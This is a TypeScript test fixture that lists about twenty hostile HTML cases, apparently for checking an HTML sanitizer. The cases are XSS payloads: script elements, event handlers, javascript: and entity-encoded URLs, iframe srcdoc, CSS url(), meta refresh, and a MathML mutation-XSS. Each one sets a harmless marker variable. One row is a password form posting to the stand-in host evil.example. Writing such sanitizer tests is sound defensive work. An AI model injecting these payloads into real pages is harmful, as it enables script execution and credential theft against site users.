// Server HTML that tries to run script or to embed something; each payload would set
// `window.__mivoPwned` if it ran.

export interface HostileHtmlCase {
  /**
   * Says in words which construct the markup uses, so that a failing row can be told from the
   * others.
   */
  readonly case: string;
  /**
   * Held as a plain string: nothing is parsed or run until a test puts it into a document.
   */
  readonly html: string;
}

/**
 * The single quotes let the statement sit inside double-quoted attributes such as `onerror="..."`
 * without ending them. The rows 'an iframe srcdoc' and 'a javascript: iframe' write
 * `parent.__mivoPwned` instead, because `window` in there is the frame's own and the page would
 * not see the mark.
 */
const PWN = "window.__mivoPwned='x'";

/**
 * Several rows depend on how a browser reads markup rather than on its raw text.
 * `jav&#x61;script:` turns into `javascript:` once the attribute is decoded, and leading blanks
 * and capitals do not change a link's scheme, so a plain search for "javascript:" finds neither.
 * In the math row, the `img` inside `style` is text or an element depending on whether the parser
 * takes `style` as HTML or as MathML.
 */
export const HOSTILE_HTML: readonly HostileHtmlCase[] = [
  { case: 'a script element', html: `<p>课程</p><script>${PWN}</script>` },
  { case: 'an onerror handler', html: `<img src="x" onerror="${PWN}">` },
  { case: 'an onclick handler', html: `<p onclick="${PWN}">点我</p>` },
  { case: 'a javascript: link', html: `<a href="javascript:${PWN}">链接</a>` },
  { case: 'an entity-encoded javascript: link', html: `<a href="jav&#x61;script:${PWN}">链接</a>` },
  { case: 'a javascript: link in capitals after blanks', html: `<a href="  JavaScript:${PWN}">链接</a>` },
  { case: 'a javascript: picture', html: `<img src="javascript:${PWN}">` },
  { case: 'a javascript: source child', html: `<video><source src="javascript:${PWN}"></video>` },
  { case: 'an SVG with a script', html: `<svg><script>${PWN}</script><circle r="4"/></svg>` },
  { case: 'an SVG onload', html: `<svg onload="${PWN}"></svg>` },
  { case: 'a nested iframe', html: `<div><iframe src="https://evil.example/frame.html"><iframe srcdoc="<script>${PWN}</script>"></iframe></iframe></div>` },
  { case: 'an iframe srcdoc', html: `<iframe srcdoc="<script>parent.__mivoPwned='x'</script>"></iframe>` },
  { case: 'a javascript: iframe', html: `<iframe src="javascript:parent.__mivoPwned='x'"></iframe>` },
  { case: 'a data: video source', html: `<video src="data:text/html,<script>${PWN}</script>"></video>` },
  { case: 'a CSS url(javascript:)', html: `<div style="background:url(javascript:${PWN}); color: red">背景</div>` },
  { case: 'a style element', html: `<style>body{background:url("javascript:${PWN}")}</style><p>正文</p>` },
  { case: 'a form', html: `<form action="https://evil.example"><input name="pwd"><button formaction="javascript:${PWN}">提交</button></form>` },
  { case: 'an object and embed', html: `<object data="javascript:${PWN}"></object><embed src="javascript:${PWN}">` },
  { case: 'a meta refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${PWN}">` },
  { case: 'a details ontoggle', html: `<details open ontoggle="${PWN}"><summary>x</summary></details>` },
  { case: 'a math mXSS', html: `<math><mtext><table><mglyph><style><img src=x onerror="${PWN}"></style></mglyph></table></mtext></math>` },
];
